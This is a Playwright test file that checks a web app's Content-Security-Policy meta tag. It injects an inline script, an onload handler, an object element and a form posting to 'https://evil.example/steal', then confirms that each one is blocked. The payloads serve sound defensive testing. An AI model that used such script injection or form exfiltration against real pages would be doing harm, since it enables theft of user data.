// The built page's own policy (the meta tag), with the stand-in's header taken away: the packaged
// app is loaded from its files and gets no header, so the meta tag alone must hold.
import { createHash } from 'node:crypto'
import { readFileSync } from 'node:fs'
import { afterAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { closeBrowser, errorsOf, openPhone, topScreen } from './browser'
import { category, routes } from './steps'

afterAll(closeBrowser)

type Violation = { directive: string; blocked: string }

/** The app as the packaged one gets it: no policy header, only the page's own meta tag. */
async function openWithoutHeader(): Promise<Page> {
  // This first load still gets the header. The route and the init script below take effect with
  // the reload, so both must be registered before it.
  const page = await openPhone()
  await page.route(
    (url) => url.pathname === '/' || url.pathname === '/index.html',
    async (route) => {
      const response = await route.fetch()
      // Playwright gives header names in lower case, so deleting one key is enough. The body and
      // status still come from the fetched response.
      const headers = { ...response.headers() }
      delete headers['content-security-policy']
      await route.fulfill({ response, headers })
    },
  )
  await page.addInitScript(() => {
    const seen: Violation[] = []
    ;(window as unknown as { violations: Violation[] }).violations = seen
    // Listening from an init script, ahead of the page's own scripts, also catches violations
    // during loading.
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    )
  })
  await page.reload()
  await topScreen(page, routes.home)
  return page
}

const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { violations: Violation[] }).violations)

describe('the page’s own content security policy', () => {
  it('allows exactly the built page’s inline scripts, by their hashes, before any of them runs', () => {
    const html = readFileSync('dist/index.html', 'utf8')
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)
    expect(meta).not.toBeNull()
    // A policy in a meta tag does not cover scripts that stand before it in the document.
    expect(html.indexOf(meta![0])).toBeLessThan(html.indexOf('<script'))
    // Scripts with a `src` are skipped. The hash covers the exact text between the tags, so even a
    // changed space gives another value.
    const inline = [...html.matchAll(/<script(?![^>]*\ssrc=)[^>]*>([\s\S]*?)<\/script>/g)].map(
      ([, body]) => `'sha256-${createHash('sha256').update(body).digest('base64')}'`,
    )
    expect(inline.length).toBeGreaterThan(0)
    const scriptSrc = meta![1].split('; ').find((d) => d.startsWith('script-src '))!
    // Sorting both sides makes the order irrelevant, yet one source too many or too few fails:
    // with one inline script, exactly `'self'` and one hash must remain.
    expect(scriptSrc.split(' ').slice(1).sort()).toEqual(["'self'", ...inline].sort())
    expect(meta![1]).toContain("object-src 'none'")
    expect(meta![1]).toContain("base-uri 'self'")
    expect(meta![1]).toContain("form-action 'self'")
  })

  it('runs the app and its launch script, and blocks other scripts, outside forms and plugins', async () => {
    const page = await openWithoutHeader()
    expect((await page.request.get(page.url())).headers()['content-security-policy']).toBeTruthy()
    const home = await topScreen(page, routes.home)
    await category(home, '淘宝').waitFor()
    // the launch script took the preloaded replies over
    expect(await page.evaluate(() => typeof (window as { __earlyReplies?: unknown }).__earlyReplies)).toBe(
      'object',
    )
    expect(await violations(page)).toEqual([])

    await page.evaluate(() => {
      const script = document.createElement('script')
      script.textContent = 'window.injected = true'
      document.body.append(script)
      const handler = document.createElement('div')
      handler.innerHTML = '<img src="data:," onload="window.injected = true">'
      document.body.append(handler)
      const object = document.createElement('object')
      object.data = '/icon-192.png'
      document.body.append(object)
      const form = document.createElement('form')
      form.action = 'https://evil.example/steal'
      form.method = 'post'
      document.body.append(form)
      form.submit()
    })
    await page.waitForFunction(
      () => (window as unknown as { violations: Violation[] }).violations.length >= 4,
    )
    expect(await page.evaluate(() => (window as { injected?: boolean }).injected)).toBeUndefined()
    const directives = (await violations(page)).map((v) => v.directive).sort()
    expect(directives).toEqual(['form-action', 'object-src', 'script-src-attr', 'script-src-elem'])
    expect(page.url()).not.toContain('evil.example')
    expect(errorsOf(page)).toEqual([])
  })
})
